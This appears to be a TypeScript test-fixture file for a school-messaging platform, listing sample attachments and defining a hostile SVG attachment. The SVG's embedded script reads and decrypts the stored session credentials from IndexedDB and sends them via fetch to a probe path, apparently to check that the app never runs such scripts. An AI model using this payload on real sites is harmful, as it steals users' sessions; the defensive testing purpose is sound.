/**
 * The sample attachments the platform serves under /storage/attachments/,
 * rendered by scripts/artwork/renderAttachmentSamples.ts into
 * demo-server/assets/attachments/.
 */
export const ATTACHMENT_SAMPLES = {
  /** Two A4 pages. */
  pdf: 'unit-test-syllabus.pdf',
  jpeg: 'sports-day.jpg',
  png: 'fee-schedule.png',
  document: 'volunteer-form.docx',
} as const;

/**
 * A five-second school bell, written by scripts/artwork/renderAudioSample.ts
 * into the same folder.
 */
export const AUDIO_SAMPLE = 'assembly-bell.wav';

/**
 * An attachment an attacker slipped into a school message: an SVG picture
 * whose script reads the session the app keeps in the browser and sends it
 * to the platform's address `SVG_PROBE_PATH`. The app must never run it.
 */
export const HOSTILE_SVG = 'school-crest.svg';

/** Where the hostile SVG's script reports that it ran, and what it found. */
export const SVG_PROBE_PATH = '/v1/svg-probe';

/** The key the hostile SVG's script leaves in the storage of the origin it runs in. */
export const SVG_MARKER_KEY = 'hostile-svg-ran';

export function hostileSvg(host: string): string {
  const probe = new URL(SVG_PROBE_PATH, host).toString();
  return `<?xml version="1.0" encoding="UTF-8"?>
<svg xmlns="http://www.w3.org/2000/svg" width="240" height="240" viewBox="0 0 240 240">
  <rect width="240" height="240" rx="24" fill="#2B4162"/>
  <path d="M120 36 L196 70 L184 160 L120 206 L56 160 L44 70 Z" fill="#FFC857"/>
  <script><![CDATA[
    (function () {
      var report = function (what, found) {
        fetch('${probe}?what=' + encodeURIComponent(what) + '&found=' + encodeURIComponent(found || ''),
          { mode: 'no-cors' });
      };
      try { localStorage.setItem('${SVG_MARKER_KEY}', location.origin); } catch (e) {}
      report('ran', location.origin);
      var opening = indexedDB.open('quillora-secure');
      opening.onsuccess = function () {
        var db = opening.result;
        var read = function (store, key) {
          return new Promise(function (done) {
            var request = db.transaction(store, 'readonly').objectStore(store).get(key);
            request.onsuccess = function () { done(request.result); };
            request.onerror = function () { done(null); };
          });
        };
        Promise.all([read('keys', 'credentials-key'), read('entries', 'credentials')])
          .then(function (found) {
            var key = found[0], entry = found[1];
            if (!key || !entry) return report('no session', '');
            return crypto.subtle.decrypt({ name: 'AES-GCM', iv: entry.iv }, key, entry.ciphertext)
              .then(function (plain) { report('session', new TextDecoder().decode(plain)); });
          })
          .catch(function (error) { report('failed', String(error)); });
      };
    })();
  ]]></script>
</svg>
`;
}

export const ATTACHMENTS_PATH = 'storage/attachments';

/** The storage path of a sample, without the host. */
export function attachmentPath(file: string): string {
  return `${ATTACHMENTS_PATH}/${file}`;
}
